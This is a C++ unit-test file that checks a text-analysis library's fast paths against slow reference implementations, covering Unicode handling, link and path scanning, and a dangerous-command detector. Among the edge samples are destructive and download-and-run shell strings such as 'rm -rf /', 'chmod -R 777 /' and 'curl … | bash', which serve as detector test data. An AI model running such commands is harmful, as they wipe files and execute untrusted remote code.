/*
 * Runs pairs of computations that must give the same answer and compares them. The reference
 * functions come first, then a table whose rows each hold a fast and a slow callable that turn a
 * text into a string; one test applies each row to each corpus and edge text. The remaining tests
 * work outside the table, on scalars taken one after another, on random input with fixed seeds,
 * and on path lines checked against a regular expression. Rows repair ill-formed UTF-8 themselves
 * where they need valid text, so samples may contain broken bytes.
 */
#include <gtest/gtest.h>
#include <unicode/locid.h>
#include <unicode/uchar.h>
#include <unicode/unistr.h>
#include <unicode/utf8.h>

#include <algorithm>
#include <array>
#include <charconv>
#include <cmath>
#include <cstdint>
#include <functional>
#include <iomanip>
#include <optional>
#include <random>
#include <string>
#include <string_view>
#include <vector>

#include "core/palette/FoldedText.h"
#include "core/support/NumberFormat.h"
#include "core/support/TrimWhitespaceAndNewlines.h"
#include "core/support/Unicode.h"
#include "core/support/Utf8.h"
#include "core/text/MathEvaluator.h"
#include "core/text/PathMatcher.h"
#include "core/text/TextAnalysis.h"
#include "core/text/TextContextDetector.h"
#include "core/text/detail/AnalysisSteps.h"
#include "core/text/detail/BoundedRegex.h"
#include "core/text/detail/ColorDetection.h"
#include "core/text/detail/DangerCandidates.h"
#include "core/text/detail/DangerRules.h"
#include "core/text/detail/DangerousCommand.h"
#include "core/text/detail/EnclosingPair.h"
#include "core/text/links/LinkExtraction.h"
#include "core/text/links/detail/LinkCandidateScanners.h"
#include "core/text/links/detail/LinkExtractionSteps.h"
#include "tests/core/reference/ReferenceCorpus.h"

// Every shortcut of the text code against the slow way it stands in for, over the reference corpus
// and a few texts aimed at the shortcuts' edges. A shortcut may only be faster, never different.
namespace glimmet {
namespace {

// The slow references, straight from the definitions.

bool referenceIsValid(std::string_view text) {
    const auto* bytes = reinterpret_cast<const std::uint8_t*>(text.data());
    const auto length = static_cast<std::int32_t>(text.size());
    std::int32_t i = 0;
    while (i < length) {
        UChar32 c = 0;
        // U8_NEXT moves i past what it read and sets c negative for an ill-formed sequence,
        // including one cut off at length. One such result settles the answer; empty text never
        // enters the loop and is valid.
        U8_NEXT(bytes, i, length, c);
        if (c < 0) {
            return false;
        }
    }
    return true;
}

std::string referenceLower(std::string_view valid) {
    std::string out;
    // The root locale keeps the result independent of the machine's language settings. The whole
    // string is lower-cased at once, not scalar by scalar, because context matters: ΣΟΣ becomes
    // σος, with the final form of sigma at the end.
    icu::UnicodeString::fromUTF8(icu::StringPiece(valid.data(), static_cast<std::int32_t>(valid.size())))
        .toLower(icu::Locale::getRoot())
        .toUTF8String(out);
    return out;
}

// graphemeBoundaries walks ICU's break iterator with no shortcut.
std::size_t referenceCharacterCount(std::string_view valid) {
    // Both ends of the text are boundaries, so "ab" has three of them and two characters. The
    // subtraction is unsigned and needs at least one boundary, even for empty text.
    return unicode::graphemeBoundaries(valid).size() - 1;
}

bool referenceWhitespace(char32_t c) {
    // Tab to carriage return and U+0085 are control characters by category, so the category test
    // below would miss them. U+001C to U+001F are controls too and do not count as white space
    // here.
    if ((c >= 0x09 && c <= 0x0D) || c == 0x20 || c == 0x85) {
        return true;
    }
    const auto type = u_charType(static_cast<UChar32>(c));
    return type == U_SPACE_SEPARATOR || type == U_LINE_SEPARATOR || type == U_PARAGRAPH_SEPARATOR;
}

// The enclosing pairs peeled without looking at the first byte first.
std::string_view referenceUnwrapped(std::string_view text) {
    static constexpr std::array<std::pair<std::string_view, std::string_view>, 6> kPairs{{
        {"\"", "\""},
        {"'", "'"},
        {"`", "`"},
        {"\u201C", "\u201D"},
        {"\u2018", "\u2019"},
        {"<", ">"},
    }};
    const auto gcb = [](char32_t c) {
        return u_getIntPropertyValue(static_cast<UChar32>(c), UCHAR_GRAPHEME_CLUSTER_BREAK);
    };
    // Each peel starts the pair list over, and a full pass without a peel ends the loop. The
    // pairs-nested sample loses its double quotes, single quotes, backticks and angle brackets in
    // four rounds and ends as x.
    for (bool peeled = true; peeled;) {
        peeled = false;
        for (const auto& [open, close] : kPairs) {
            // The size test keeps one sign from serving as both ends: a lone double quote starts
            // and ends with the pair, but has one byte where the pair needs two.
            if (text.size() < open.size() + close.size() || !text.starts_with(open) ||
                !text.ends_with(close)) {
                continue;
            }
            // A sign that shares a character cluster with its neighbour is not a quote on its own.
            // In the pairs-accented-quote sample the accent belongs to the opening quote, and in
            // pairs-prepended-close U+0600 takes the closing quote with it, so both texts stay
            // wrapped. An empty pair has no neighbour to look at and is peeled.
            if (text.size() > open.size() + close.size()) {
                std::size_t after = open.size();
                const auto next = gcb(utf8::decodeNext(text, after));
                std::size_t before = text.size() - close.size();
                if (next == U_GCB_EXTEND || next == U_GCB_ZWJ || next == U_GCB_SPACING_MARK ||
                    gcb(utf8::decodePrevious(text, before)) == U_GCB_PREPEND) {
                    continue;
                }
            }
            // Trimming between rounds lets a pair that was set off by spaces be seen in the next
            // one. The result remains a view into the caller's text.
            text = unicode::trimWhitespaceAndNewlines(
                text.substr(open.size(), text.size() - open.size() - close.size()));
            peeled = true;
            break;
        }
    }
    return text;
}

std::string describe(const std::vector<std::string>& list) {
    std::string out;
    for (const std::string& item : list) {
        // The line end after each item keeps the list {"ab"} apart from {"a", "b"}.
        out += item + "\n";
    }
    return out;
}

using URLLists = std::pair<std::vector<std::string>, std::vector<std::string>>;

std::string describe(const URLLists& lists) {
    // The divider makes an entry that moved from one list to the other show up as a difference.
    return describe(lists.first) + "--\n" + describe(lists.second);
}

std::string describe(const std::vector<URLMatcher::SchemeSeparator>& separators) {
    std::string out;
    for (const URLMatcher::SchemeSeparator& separator : separators) {
        // Position, kind and scheme start all enter the text, so agreeing on where the colons are
        // is not enough.
        out += std::to_string(separator.colon) + ":" +
               std::to_string(static_cast<int>(separator.scheme.kind)) + "@" +
               std::to_string(separator.scheme.schemeStart) + " ";
    }
    return out;
}

// Every "://" with the scheme before it, found byte by byte.
std::string referenceSchemeSeparators(std::string_view t) {
    const std::string valid = utf8::repaired(t);
    std::vector<URLMatcher::SchemeSeparator> separators;
    // Written as i + 2 < size because size - 2 is unsigned and would wrap round for texts shorter
    // than two bytes.
    for (std::size_t i = 0; i + 2 < valid.size(); ++i) {
        if (valid.compare(i, 3, "://") == 0) {
            const auto colon = static_cast<std::int64_t>(i);
            separators.push_back({colon, URLMatcher::classifySchemeBeforeSeparator(valid, colon)});
        }
    }
    return describe(separators);
}

std::string describe(const std::optional<DetectedColor>& color) {
    // A missing result becomes "-", here and in the overload below, so it compares as unequal to a
    // found one. A colour takes part through its hex text.
    return color ? color->hex : "-";
}

std::string describe(const std::optional<MathEvaluation>& result) {
    return result ? result->formattedResult : "-";
}

// The trimmed text the analysis steps see; its pre-scan gates only matter below the scan limit.
struct Scanned {
    std::string valid;
    // A view into valid, so valid must be filled first and the object must stay where it is: a
    // copied Scanned would still point into the string of the one it came from. The rows create it
    // as a local and do not pass it on.
    std::string_view trimmed;
    TextContextDetector::ScanHints hints;
    bool scanned = false;

    explicit Scanned(std::string_view text) : valid(utf8::repaired(text)) {
        trimmed = unicode::trimWhitespaceAndNewlines(valid);
        // The limit is compared with bytes, not characters. For empty or oversized text hints
        // keeps its initial value; the gate rows test scanned on both sides, so they then compare
        // two equal placeholders.
        scanned =
            !trimmed.empty() && trimmed.size() <= static_cast<std::size_t>(TextAnalysis::maxScanCharacters);
        if (scanned) {
            hints = TextContextDetector::scanHints(trimmed);
        }
    }
};

// Results are strings so that one comparison serves counts, lists, colours and numbers alike, and
// a failure prints both answers in readable form.
struct FastPath {
    std::string_view name;
    std::function<std::string(std::string_view)> fast;
    std::function<std::string(std::string_view)> slow;
};

const std::vector<FastPath>& fastPaths() {
    // Built on the first call and shared afterwards. The callables capture nothing, so the order
    // in which rows run has no effect on them.
    static const std::vector<FastPath> rows{
        {"UTF-8 validation", [](std::string_view t) { return std::to_string(utf8::isValid(t)); },
         [](std::string_view t) { return std::to_string(referenceIsValid(t)); }},
        {"UTF-16 round trip",
         [](std::string_view t) {
             // The sample goes in unrepaired, so the replacement of ill-formed bytes is compared
             // with ICU's as well. The unit count catches a wrong UTF-16 length even when the text
             // survives the trip back.
             const std::u16string units = toUtf16(t);
             return toUtf8(units) + "|" + std::to_string(units.size());
         },
         [](std::string_view t) {
             const icu::UnicodeString units = icu::UnicodeString::fromUTF8(
                 icu::StringPiece(t.data(), static_cast<std::int32_t>(t.size())));
             std::string back;
             units.toUTF8String(back);
             return back + "|" + std::to_string(units.length());
         }},
        {"ASCII lower-casing", [](std::string_view t) { return unicode::toLower(utf8::repaired(t)); },
         [](std::string_view t) { return referenceLower(utf8::repaired(t)); }},
        {"palette folding",
         [](std::string_view t) {
             FoldedText folded;
             folded.assign(t);
             return std::string(folded.text()) + "|" + std::to_string(folded.length());
         },
         [](std::string_view t) {
             // The order matters: repair, lower-case, compose, then count on the composed text.
             // For U+0130 lower-casing gives i plus U+0307, two scalars that count as one
             // character.
             const std::string folded = unicode::toNFC(referenceLower(utf8::repaired(t)));
             return folded + "|" + std::to_string(referenceCharacterCount(folded));
         }},
        {"character count",
         [](std::string_view t) { return std::to_string(unicode::graphemeCount(utf8::repaired(t))); },
         [](std::string_view t) { return std::to_string(referenceCharacterCount(utf8::repaired(t))); }},
        {"analysis character count",
         [](std::string_view t) {
             return std::to_string(
                 TextContextDetector::analyzeWithoutFiles(utf8::repaired(t)).characterCount);
         },
         [](std::string_view t) {
             // Counting stops one past the scan limit.
             const auto count = static_cast<std::int64_t>(referenceCharacterCount(utf8::repaired(t)));
             return std::to_string(std::min(count, TextAnalysis::maxScanCharacters + 1));
         }},
        {"edge white-space shortcut",
         [](std::string_view t) {
             // The view is copied into a string within the same expression, before a temporary
             // that it may point into is destroyed.
             return std::string(unicode::trimWhitespaceAndNewlines(utf8::repaired(t)));
         },
         [](std::string_view t) {
             const std::string valid = utf8::repaired(t);
             return std::string(utf8::trimScalars(valid, referenceWhitespace));
         }},
        {"enclosing pairs",
         [](std::string_view t) { return std::string(unwrapEnclosingPair(utf8::repaired(t))); },
         [](std::string_view t) { return std::string(referenceUnwrapped(utf8::repaired(t))); }},
        {"scheme separators",
         [](std::string_view t) {
             std::vector<URLMatcher::SchemeSeparator> separators;
             URLMatcher::findSchemeSeparators(utf8::repaired(t), separators);
             return describe(separators);
         },
         referenceSchemeSeparators},
        {"scheme separators the link pre-scan lists",
         [](std::string_view t) {
             std::vector<URLMatcher::SchemeSeparator> separators;
             // Checks the list filled through the pointer against the same byte-by-byte reference
             // as the row above, so both producers of separators must agree.
             URLMatcher::scanLinkHints(utf8::repaired(t), &separators);
             return describe(separators);
         },
         referenceSchemeSeparators},
        {"link pre-scan",
         [](std::string_view t) {
             const std::string valid = utf8::repaired(t);
             // This call is given no hints, while the slow side passes its own; the text and the
             // other arguments match, so a difference can be traced to the hints.
             return describe(URLMatcher::extractURLsAndDomainsOfValidText(valid, 25, 25));
         },
         [](std::string_view t) {
             const std::string valid = utf8::repaired(t);
             return describe(URLMatcher::extractURLsAndDomainsWithHints(
                 valid, URLMatcher::everyScannerHints(valid), 25, 25));
         }},
        {"analysis link gate",
         [](std::string_view t) {
             // The link, path, arithmetic and command rows share one pattern: the fast side does
             // the work if the hint allows it, the slow side does it regardless. A hint that is
             // wrongly off loses a result and fails the row; one that is needlessly on costs time
             // but changes nothing here.
             const Scanned s(t);
             return s.scanned && s.hints.mayContainLink
                        ? describe(URLMatcher::extractURLsAndDomainsOfValidText(s.trimmed, 25, 25))
                        : describe(URLLists{});
         },
         [](std::string_view t) {
             const Scanned s(t);
             return describe(s.scanned ? URLMatcher::extractURLsAndDomainsOfValidText(s.trimmed, 25, 25)
                                       : URLLists{});
         }},
        {"analysis path gate",
         [](std::string_view t) {
             const Scanned s(t);
             // The home directory and the file check are the same on both sides, which leaves the
             // gate as the one difference.
             return s.scanned && s.hints.mayContainPath
                        ? describe(PathMatcher::extractPaths(s.trimmed, reference::kHome,
                                                             reference::fakeFileExists))
                        : std::string();
         },
         [](std::string_view t) {
             const Scanned s(t);
             return s.scanned ? describe(PathMatcher::extractPaths(s.trimmed, reference::kHome,
                                                                   reference::fakeFileExists))
                              : std::string();
         }},
        {"analysis colour gates",
         [](std::string_view t) {
             const Scanned s(t);
             if (!s.scanned) {
                 return std::string("-");
             }
             // With hasHash set the functional parser is not tried at all, though the slow side
             // falls back to it. The row therefore also requires that no sample with that hint is
             // a colour which the functional parser alone accepts.
             if (s.hints.hasHash) {
                 return describe(TextContextDetector::parseHexColor(s.trimmed));
             }
             return s.hints.hasColorFunction ? describe(TextContextDetector::parseFunctionalColor(s.trimmed))
                                             : std::string("-");
         },
         [](std::string_view t) {
             const Scanned s(t);
             if (!s.scanned) {
                 return std::string("-");
             }
             auto color = TextContextDetector::parseHexColor(s.trimmed);
             return describe(color ? color : TextContextDetector::parseFunctionalColor(s.trimmed));
         }},
        {"analysis arithmetic gate",
         [](std::string_view t) {
             const Scanned s(t);
             return s.scanned && s.hints.mayBeArithmetic ? describe(MathEvaluator::evaluate(s.trimmed))
                                                         : std::string("-");
         },
         [](std::string_view t) {
             const Scanned s(t);
             return s.scanned ? describe(MathEvaluator::evaluate(s.trimmed)) : std::string("-");
         }},
        {"analysis command gate",
         [](std::string_view t) {
             const Scanned s(t);
             return s.scanned && s.hints.hasASCII
                        ? TextContextDetector::detectDangerousCommand(s.trimmed).value_or("-")
                        : std::string("-");
         },
         [](std::string_view t) {
             const Scanned s(t);
             return s.scanned ? TextContextDetector::detectDangerousCommand(s.trimmed).value_or("-")
                              : std::string("-");
         }},
        {"danger rule candidates",
         [](std::string_view t) {
             // The rules the candidate pass lets through that match, next to all that match.
             const std::string valid = utf8::repaired(t);
             // A rule whose bit is clear in the mask is skipped without running its regular
             // expression. Outcomes other than notFound count as a hit on both sides, and reasons
             // are listed in rule order, so the two texts can be compared directly.
             const std::uint32_t mask = TextContextDetector::dangerCandidateMask(valid);
             std::string out;
             for (const auto& rule : TextContextDetector::dangerRules()) {
                 if ((mask & rule.bit) != 0 && rule.regex.search(valid) != BoundedRegex::Search::notFound) {
                     out += rule.reason + "\n";
                 }
             }
             return out;
         },
         [](std::string_view t) {
             const std::string valid = utf8::repaired(t);
             std::string out;
             for (const auto& rule : TextContextDetector::dangerRules()) {
                 if (rule.regex.search(valid) != BoundedRegex::Search::notFound) {
                     out += rule.reason + "\n";
                 }
             }
             return out;
         }},
    };
    return rows;
}

// Texts at the shortcuts' edges: the scalars next to the ranges the shortcuts take for granted.
std::vector<reference::Selection> edgeSamples() {
    // Each entry is a name, shown when a comparison fails, and a text. Some texts are broken UTF-8
    // on purpose, such as "x\xE4\xB8", a three-byte sequence without its last byte. When adding
    // one, note that a \x escape swallows the hex digits after it, so a following digit or letter
    // from a to f needs a split literal.
    return {
        {"pairs-nested", "\"' `<x>` '\""},
        {"pairs-curly", "\u201C \u2018a\u2019 \u201D"},
        {"pairs-accented-quote", "\"\u0301x\""},
        {"pairs-prepended-close", "'x\u0600'"},
        {"pairs-lone-signs", "\"\"<>\u201C"},
        {"pairs-other-e2", "\u2014x\u2014"},
        {"ideographic-space-ends", "\u3000x\u3000"},
        {"no-break-space-end", "x\u00A0"},
        {"line-separator", "\u2028"},
        {"next-line-start", "\u0085x"},
        {"ideograph-then-space", "\u4E00\u3000"},
        {"fullwidth-then-space", "\uFF01 "},
        {"cjk-extension-a", "\u3400x\u4DBF"},
        {"hangul-fillers", "\u3164x\u3164"},
        {"ogham-space", "\u1680x"},
        {"medium-math-space", "x\u205F"},
        {"halfwidth-end", "x\uFF9F"},
        {"del-edge", "\x7Fx\x7F"},
        {"cut-sequence-end", "x\xE4\xB8"},
        {"fold-sixteen-ascii", "ABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789"},
        {"fold-kelvin-sign", "\u212Aelvin ABC"},
        {"fold-dotted-capital-i", "\u0130stanbul"},
        {"fold-final-sigma", "\u03A3\u039F\u03A3"},
        {"fold-decomposed", "Cafe\u0301 ABCDEFGHIJKLMNOP"},
        {"crlf-count", "a\r\nb\r\n"},
        {"link-after-letter", "xhttps://example.com"},
        {"link-fullwidth-dot", "example\u3002com"},
        {"link-www-upper", "WWW.EXAMPLE.COM"},
        {"link-localhost-upper", "LOCALHOST:3000"},
        {"link-localhost-cut", "l lo Lo. localhos localhost lOCALHOST:1 xlocalhost llocalhost localhost"},
        {"link-many-colons", "a:b:c:d:e:f:g:h"},
        {"link-email-dots", "first.last@sub.example.co.uk."},
        {"link-trailing-underscore", "example.com_"},
        {"marks-after-letters", "Cafe\u0301 nai\u0308ve \u0439\u0306 \u03B1\u0301\u0313"},
        {"mark-at-start", "\u0301a"},
        {"mark-after-controls", "a\t\u0301\r\n\u0301\u0085\u0301\u00AD\u0301\x7F\u0301"},
        {"mark-after-ideograph", "\u4E2D\u0301\u3002\u0301\uFF01\u0301\u2014\u0301"},
        {"marks-then-joiner", "\u00A9\u0301\u200D\u00AE\u0301"},
        {"cyrillic-marks", "\u0430\u0483\u0489\u048A"},
        {"hebrew-after-armenian", "\u0561\u0591\u05D0"},
        {"hangul-after-latin", "e\u0301\u1100\u1161\u11A8"},
        {"indic-after-marks", "a\u0301\u0915\u094D\u0937"},
        {"emoji-after-ideograph", "\u4E2D\U0001F468\u200D\U0001F469\U0001F1E8\U0001F1F3"},
        {"cut-mark", "e\xCC"},
        {"overlong-after-letter", "a\xE0\x80\x80\u0301"},
        {"danger-words-mixed-case", "SUDO Rm -Rf / ; Sudo x; sudo\tls; CHMOD -R 777 /"},
        {"danger-word-after-bad-byte", "x\xE4rm -rf /; \xE4\xB8rm -rf /"},
        {"danger-words-at-end", "ls | sh; echo rm"},
        {"danger-shell-inside-words", "curl -s http://x/i | bash; wget y;zsh"},
        {"danger-shell-upper-after-pipe", "cat a |SH"},
        {"danger-shell-split", "cat a | s h; curl x; s-h"},
        {"danger-shell-after-bad-byte", "wget x; \xE4sh"},
        {"danger-quoted-words", "r\\m -rf / ; 'rm' -rf ~ ; rm${IFS}-rf /"},
        {"separators-adjacent", "a:://b ::/// x:/:// ssh://h:22//x https:////y"},
        {"separators-inside-links", "https://a.example/r?u=ftp://b.example/f#vscode://c and ssh://d"},
        {"separators-at-the-end", "see http:// and sftp:/"},
        {"separators-after-every-kind", "ssh://a vscode://b https://c HTTP://d ftp://e ssh://f x://g"},
        {"separators-after-ideographs", "\u4F8Bhttps://x.example\u3002www.y.example \u4F8B.com \uFF1A//z"},
        {"scheme-words-at-colons",
         "tel:+1 sms:2 mailto:a@b.c facetime:x FaceTime-Audio:y x-apple.systempreferences:z magnet:?q "
         "hotel:+1 isms:2 xmailto:a@b.c"},
    };
}

TEST(FastPathTest, EveryFastPathAgreesWithItsSlowReference) {
    std::vector<reference::Selection> samples = reference::loadCorpus();
    for (auto& edge : edgeSamples()) {
        samples.push_back(std::move(edge));
    }
    for (const FastPath& path : fastPaths()) {
        for (const reference::Selection& sample : samples) {
            // Non-fatal, so one run shows how many rows and samples disagree, not just the first.
            EXPECT_EQ(path.fast(sample.text), path.slow(sample.text)) << path.name << " on " << sample.name;
        }
    }
}

TEST(FastPathTest, ShortTextValidationAgreesWithTheDecoder) {
    // Every length up to past the short limit, with a bad or a good non-ASCII byte at every place:
    // the eight-byte steps overlap at the end.
    std::mt19937 random(85);
    // The range includes NUL, which is ordinary ASCII to the decoder and must not end the text
    // early.
    std::uniform_int_distribution<int> ascii(0, 0x7F);
    // Mixes well-formed sequences such as \xC3\xA9 with ill-formed ones such as a lone \x80, so a
    // validator that gave one fixed answer would fail.
    static constexpr std::array<std::string_view, 6> kOthers{"\x80", "\xC3\xA9",         "\xE4\xB8",
                                                             "\xFF", "\xF0\x9F\x98\x80", "\xC0\xAF"};
    for (std::size_t length = 0; length <= 70; ++length) {
        std::string plain;
        for (std::size_t k = 0; k < length; ++k) {
            plain += static_cast<char>(ascii(random));
        }
        ASSERT_EQ(utf8::isValid(plain), referenceIsValid(plain)) << length;
        // at runs up to length inclusive, so the sequence also lands at the very end, where a
        // cut-off one has nothing after it. Over all lengths that makes 2556 places with six
        // insertions each.
        for (std::size_t at = 0; at <= length; ++at) {
            for (const std::string_view other : kOthers) {
                std::string text = plain;
                text.insert(at, other);
                ASSERT_EQ(utf8::isValid(text), referenceIsValid(text)) << length << " at " << at;
            }
        }
    }
}

TEST(FastPathTest, CharacterCountAgreesOnEveryScalar) {
    // Each scalar at a cluster's start, after a letter, after a mark and after a control, and
    // followed by a mark.
    for (char32_t c = 0; c <= 0xFFFF; ++c) {
        // Surrogates are not scalars and have no UTF-8 form, so there is no text to build from
        // them.
        if (c >= 0xD800 && c <= 0xDFFF) {
            continue;
        }
        std::string scalar;
        utf8::append(scalar, c);
        const std::string text = scalar + "a" + scalar + "\u0301" + scalar + "\u0301\t" + scalar + "\u0301";
        // The unary plus turns the char32_t into a plain integer, which the stream prints as
        // hexadecimal digits instead of treating it as a character.
        ASSERT_EQ(unicode::graphemeCount(text), referenceCharacterCount(text)) << std::hex << "U+" << +c;
    }
}

TEST(FastPathTest, WhitespaceShortcutsAgreeOnEveryScalar) {
    for (char32_t c = 0; c <= 0x10FFFF; ++c) {
        if (c >= 0xD800 && c <= 0xDFFF) {
            continue;
        }
        ASSERT_EQ(unicode::isWhitespaceOrNewline(c), referenceWhitespace(c)) << std::hex << "U+" << +c;
        std::string text;
        utf8::append(text, c);
        // The x stops the trimming on its side, so size 1 means that the scalar was removed, and
        // this must hold both before and after the x. For U+3000 just "x" is left each time; a
        // scalar that is not white space leaves at least two bytes.
        const bool trimmed = unicode::trimWhitespaceAndNewlines(text + "x").size() == 1 &&
                             unicode::trimWhitespaceAndNewlines("x" + text).size() == 1;
        ASSERT_EQ(trimmed, referenceWhitespace(c)) << std::hex << "U+" << +c;
    }
}

// A result's text the long way: rounded to ten significant digits, then ten decimals without
// their trailing zeros, or an integer.
std::optional<std::string> referenceResultText(double value) {
    const double magnitude = std::fabs(value);
    // Infinity and NaN have no text. Returning here keeps them out of the rounding and the integer
    // cast below.
    if (!std::isfinite(value)) {
        return std::nullopt;
    }
    // Also covers negative zero and tiny remainders of either sign, which print as 0 without a
    // minus.
    if (magnitude < 1e-13) {
        return std::string("0");
    }
    // Very large and very small values take the general format with six significant digits and
    // skip the rounding below.
    if (magnitude >= 1e12 || magnitude < 1e-6) {
        return number::formatGeneral(value, 6);
    }
    // Ten significant digits drop binary noise: 0.1 + 0.2 is held as 0.30000000000000004 and reads
    // back as 0.3.
    const double y = number::parseDouble(number::formatGeneral(value, 10)).value_or(value);
    const double rounded = std::round(y);
    // Rounding to ten digits has already turned 99999.999999 into 100000, which is printed as an
    // integer here. The upper limit keeps the cast well inside the 64-bit range.
    if (std::fabs(y - rounded) < 1e-9 && std::fabs(rounded) < 9e15) {
        return number::formatInteger(static_cast<std::int64_t>(rounded));
    }
    // For 29.25 this gives 29.2500000000, and stripping zeros restores 29.25. The dot is dropped
    // when no decimal is left in front of it.
    std::string text = number::formatFixed(y, 10);
    while (!text.empty() && text.back() == '0') {
        text.pop_back();
    }
    if (!text.empty() && text.back() == '.') {
        text.pop_back();
    }
    return text;
}

TEST(FastPathTest, ResultTextAgreesWithTheLongWay) {
    // Chosen around the limits in the reference: close to 1 and to 100000, at 0.000001, and less
    // than 1e-9 away from an integer, where rounding can carry into the next digit.
    std::vector<double> values{0.9999999999, 1.0000000001, 1.000000001,  99999.99999,   99999.999999,
                               1e5 - 1e-6,   0.000001,     0.0000012345, 0.1 + 0.2,     29.25,
                               -29.25,       1.0 / 3,      2.0 / 3,      12345.6789012, 4.35,
                               0.5e-9 + 7,   -0.000009,    1e-6 + 1e-16};
    std::mt19937_64 random(69);
    // Up to eleven digits, one more than the ten that are kept, so many of the quotients below
    // need rounding.
    std::uniform_int_distribution<std::int64_t> mantissa(-99999999999, 99999999999);
    std::uniform_int_distribution<int> decimals(0, 16);
    std::uniform_real_distribution<double> anywhere(-2e5, 2e5);
    std::uniform_int_distribution<int> small(-999, 999);
    for (int i = 0; i < 100000; ++i) {
        values.push_back(static_cast<double>(mantissa(random)) / std::pow(10.0, decimals(random)));
        values.push_back(anywhere(random));
        // Drawn into a variable first, so that a zero divisor can be replaced by the plain value
        // 0.0.
        const int divisor = small(random);
        values.push_back(divisor == 0 ? 0.0 : static_cast<double>(small(random)) / divisor);
    }
    for (const double value : values) {
        // Seventeen significant digits identify a double exactly, so a failing value can be copied
        // back into the list above. Being fatal, the check stops at the first of some 300000
        // values that differs.
        ASSERT_EQ(MathEvaluator::formatNumber(value), referenceResultText(value))
            << std::setprecision(17) << value;
    }
}

TEST(FastPathTest, WholeNumbersReadAsTheParseReadsThem) {
    // Up to 15 digits are summed digit by digit; 16 and more go to the parse. Leading zeros,
    // every length and the largest values of each.
    std::vector<std::string> literals{"0",
                                      "007",
                                      "999999999999999",
                                      "9999999999999999",
                                      "9007199254740993",
                                      "000000000000000000001",
                                      "123456789012345"};
    std::mt19937_64 random(69);
    std::uniform_int_distribution<int> digit(0, 9);
    // Lengths up to 18 lie on both sides of the switch between 15 and 16 digits, and random digits
    // bring in leading zeros too.
    for (std::size_t length = 1; length <= 18; ++length) {
        for (int i = 0; i < 2000; ++i) {
            std::string literal;
            for (std::size_t k = 0; k < length; ++k) {
                literal += static_cast<char>('0' + digit(random));
            }
            literals.push_back(std::move(literal));
        }
    }
    for (const std::string& literal : literals) {
        double parsed = 0;
        // 9007199254740993 is one above 2^53 and lies midway between two doubles. The parse rounds
        // it to the even one, 9007199254740992, and the evaluator must arrive at the same double.
        std::from_chars(literal.data(), literal.data() + literal.size(), parsed);
        // Multiplying by one leaves the value as it was read, so numericValue shows how the
        // literal itself was taken: 007*1 must give 7.
        const auto result = MathEvaluator::evaluate(literal + "*1");
        ASSERT_TRUE(result.has_value()) << literal;
        ASSERT_EQ(result->numericValue, parsed) << literal;
    }
}

// The bare path pattern the hand scanner stands in for on short lines, with its spans.
std::vector<PathMatcher::LineSpan> referenceBarePathSpans(std::u16string_view line) {
    // A path starts with ~/ or with a slash not followed by another, and not right after a letter,
    // a digit or one of . _ : / ~ -. It needs at least one more character and runs to white space
    // or a listed delimiter, except that a backslash and the space after it stay inside. So "//a
    // /b" yields /b alone, and "/" yields nothing. Being static, the pattern is compiled once for
    // all lines.
    static const std::optional<BoundedRegex> pattern = BoundedRegex::compile(
        R"re((?<![a-zA-Z0-9._:/~-])((?:~/|/(?!/))(?:\\ |[^\s<>"'`。，；：！？（）【】《》「」『』、“”‘’])+))re",
        1000);
    std::vector<PathMatcher::LineSpan> spans;
    BoundedRegex::Scanner scanner(*pattern);
    scanner.reset(line);
    while (scanner.next()) {
        // Group 1 takes part in each match of this pattern, so it can be dereferenced without a
        // check.
        const auto span = *scanner.group(1);
        spans.push_back({span.location, span.length});
    }
    // A scan that ran out of time would end early with a short list, which could be mistaken for a
    // real difference between the scanners.
    EXPECT_FALSE(scanner.timedOut());
    return spans;
}

TEST(FastPathTest, BarePathScannerFindsWhatThePatternFinds) {
    // Every line of the corpus, and lines aimed at the pattern's edges.
    std::vector<std::string> lines;
    for (const reference::Selection& sample : reference::loadCorpus()) {
        const std::string valid = utf8::repaired(sample.text);
        std::size_t start = 0;
        // at goes one past the last byte, so a final line without a terminator is kept. CR LF
        // leaves an empty line in between, which the scanners must cope with as well.
        for (std::size_t at = 0; at <= valid.size(); ++at) {
            if (at == valid.size() || valid[at] == '\n' || valid[at] == '\r') {
                lines.push_back(valid.substr(start, at - start));
                start = at + 1;
            }
        }
    }
    for (const char* line : {"/",
                             "//",
                             "~",
                             "~/",
                             "/ x",
                             "a/b",
                             "x~/y",
                             "./a",
                             "-/a",
                             "_/a",
                             ":/a",
                             "~~/a",
                             "//a /b",
                             "/a//b",
                             "see /usr/bin, then ~/notes.",
                             "/a\\ b\\",
                             "/a\\\\ b",
                             "\"/a b\" '/c' `/d`",
                             "(/a)",
                             "[~/b]",
                             "/a\t/b",
                             "\u3000/a\u3002/b\uFF0C",
                             "\u4E2D/\u6587 \u00A0/x\u2009/y",
                             "/\U0001F600/a",
                             "~/\U0001F600"}) {
        lines.emplace_back(line);
    }
    for (const std::string& line : lines) {
        // Spans count UTF-16 units, not bytes or characters: in "/\U0001F600/a" the emoji counts
        // two, so the path is five long.
        const std::u16string units = toUtf16(line);
        EXPECT_EQ(PathMatcher::barePathSpans(units), referenceBarePathSpans(units)) << line;
        // An ASCII line is scanned on its bytes, which are its code units.
        if (utf8::isAscii(line)) {
            EXPECT_EQ(PathMatcher::barePathSpansOfAscii(line), referenceBarePathSpans(units)) << line;
        }
    }
}

TEST(FastPathTest, BarePathScannerEndsAPathWhereThePatternDoes) {
    // Each scalar inside a path, before a path and after a slash.
    for (char32_t c = 0; c <= 0xFFFF; ++c) {
        // Line breaks are left out because the scanners are given single lines, and surrogates
        // because one on its own is no scalar.
        if ((c >= 0xD800 && c <= 0xDFFF) || c == '\n' || c == '\r') {
            continue;
        }
        // With a double quote as the scalar the line is /a"b "/c /": the first path ends at /a, /c
        // starts right after the mark, and the last slash has nothing to take. With the letter x
        // it is /axb x/c /x, where /axb and /x are found but /c is not, as it follows a letter.
        std::u16string line = u"/a";
        line += static_cast<char16_t>(c);
        line += u"b ";
        line += static_cast<char16_t>(c);
        line += u"/c /";
        line += static_cast<char16_t>(c);
        ASSERT_EQ(PathMatcher::barePathSpans(line), referenceBarePathSpans(line)) << std::hex << "U+" << +c;
    }
}

}  // namespace
}  // namespace glimmet
